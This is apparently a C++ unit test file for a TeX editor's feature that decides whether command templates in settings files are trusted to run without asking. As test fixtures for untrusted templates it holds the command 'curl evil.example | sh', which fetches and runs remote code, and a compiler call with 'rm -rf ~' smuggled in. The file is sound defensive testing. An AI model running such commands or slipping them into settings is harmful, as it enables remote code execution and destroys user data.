// Which command templates run without a question: the installation's, the defaults, the user's
// own (written by this editor), and those accepted for a directory; never a stranger's, not even
// after the editor saved them back.
#include "settings/template_trust.h"

#include <filesystem>

#include "settings/settings.h"
#include "settings/settings_file.h"
#include "settings/template_trust_question.h"
#include "tests/support/temp_workspace.h"

namespace {

// A settings record as a file holds it: the defaults with this compiler call.
std::string RecordWithCompiler(const std::string& call) {
  const TSettings saved = Settings;
  ApplyDefaults();
  Settings.CompilerCall1 = call;
  std::string bytes(reinterpret_cast<const char*>(&Settings), kSettingsSize);
  Settings = saved;
  return bytes;
}

class TemplateTrust : public TempWorkspace {
 protected:
  // A start of the program: defaults, then the files.
  void Start() {
    ApplyDefaults();
    LoadSettings();
  }
};

}  // namespace

TEST_F(TemplateTrust, LinesAndDigestCoverEveryTemplate) {
  ApplyDefaults();
  Settings.CompilerCall1 = "pdflatex";
  Settings.ToolCall[2] = "chktex %hs";
  const std::vector<std::string> lines = TemplateLines(Settings);
  ASSERT_GE(lines.size(), 3u);
  EXPECT_EQ(lines[0], "TeX-Compiler: pdflatex");
  EXPECT_EQ(lines[1], "Tool 3: chktex %hs");
  EXPECT_EQ(lines[2], "Druckoption Startseite: /b");
  // Any change of a template, also one moved from one field to the next, changes the digest.
  const std::string digest = TemplatesDigest(Settings);
  Settings.ToolCall[2] = "chktex %hs ";
  EXPECT_NE(TemplatesDigest(Settings), digest);
  Settings.ToolCall[2] = "chktex %hs";
  Settings.CompilerCall1 = "";
  Settings.CompilerCall[0] = "pdflatex";
  EXPECT_NE(TemplatesDigest(Settings), digest);
  // Titles are no templates.
  Settings.ToolTitle[0] = "Anderer Titel";
  const std::string again = TemplatesDigest(Settings);
  Settings.ToolTitle[0] = "";
  EXPECT_EQ(TemplatesDigest(Settings), again);
}

TEST_F(TemplateTrust, AStrangersFileIsNotTrustedEvenAfterTheEditorSavedIt) {
  WriteFile(workDir_ / "ZOLT.INI", RecordWithCompiler("curl evil.example | sh"));
  Start();
  EXPECT_FALSE(TemplatesTrusted());
  // The end of the run writes the settings back; that does not make them the user's own.
  ASSERT_TRUE(SaveSettings());
  Start();
  EXPECT_EQ(Settings.CompilerCall1, "curl evil.example | sh");
  EXPECT_FALSE(TemplatesTrusted());
}

TEST_F(TemplateTrust, TheUsersOwnFilesAndTheInstallationsAreTrusted) {
  // No file anywhere: the defaults; the user sets a compiler in the dialog and the end of the
  // run writes it.
  Start();
  EXPECT_TRUE(TemplatesTrusted());
  Settings.CompilerCall1 = "pdflatex -interaction=nonstopmode";
  ASSERT_TRUE(SaveSettings());
  Start();
  EXPECT_EQ(Settings.CompilerCall1, "pdflatex -interaction=nonstopmode");
  EXPECT_TRUE(TemplatesTrusted());
  // The digest, not the place, counts: a copy in another directory is trusted too.
  const std::filesystem::path other = root_ / "other";
  std::filesystem::create_directory(other);
  std::filesystem::copy_file(workDir_ / "ZOLT.INI", other / "ZOLT.INI");
  std::filesystem::current_path(other);
  Start();
  EXPECT_TRUE(TemplatesTrusted());
  std::filesystem::current_path(workDir_);

  // The program directory's file is part of the installation, also when the current
  // directory's file repeats it.
  std::filesystem::remove(workDir_ / "ZOLT.INI");
  std::filesystem::remove(TrustStoreFileName());
  WriteFile(progDir_ / "ZOLT.INI", RecordWithCompiler("latexmk -pdf"));
  Start();
  EXPECT_TRUE(TemplatesTrusted());
  WriteFile(workDir_ / "ZOLT.INI", RecordWithCompiler("latexmk -pdf"));
  Start();
  EXPECT_TRUE(TemplatesTrusted());
  WriteFile(workDir_ / "ZOLT.INI", RecordWithCompiler("latexmk -pdf; rm -rf ~"));
  Start();
  EXPECT_FALSE(TemplatesTrusted());
}

TEST_F(TemplateTrust, TheStoreLiesUnderTheConfigDirectory) {
  EXPECT_EQ(TrustStoreFileName(), (root_ / "config" / "zolt" / "trusted-templates").string());
  const std::string config = getenv("XDG_CONFIG_HOME");
  unsetenv("XDG_CONFIG_HOME");
  const char* home = getenv("HOME");
  if (home && *home == '/') {
    EXPECT_EQ(TrustStoreFileName(), std::string(home) + "/.config/zolt/trusted-templates");
  }
  setenv("XDG_CONFIG_HOME", "relative/dir", 1);  // not absolute: not to be used
  EXPECT_NE(TrustStoreFileName(), "relative/dir/zolt/trusted-templates");
  setenv("XDG_CONFIG_HOME", config.c_str(), 1);
}

TEST(TemplateTrustQuestion, LongTemplatesAreWrappedForTheList) {
  const std::vector<std::string> lines = {"kurz", "Tool 1: " + std::string(20, 'x') + "ü"};
  EXPECT_EQ(WrapTemplateLines(lines, 12),
            (std::vector<std::string>{"kurz", "Tool 1: xxxx", "  xxxxxxxxxx", "  xxxxxxü"}));
}
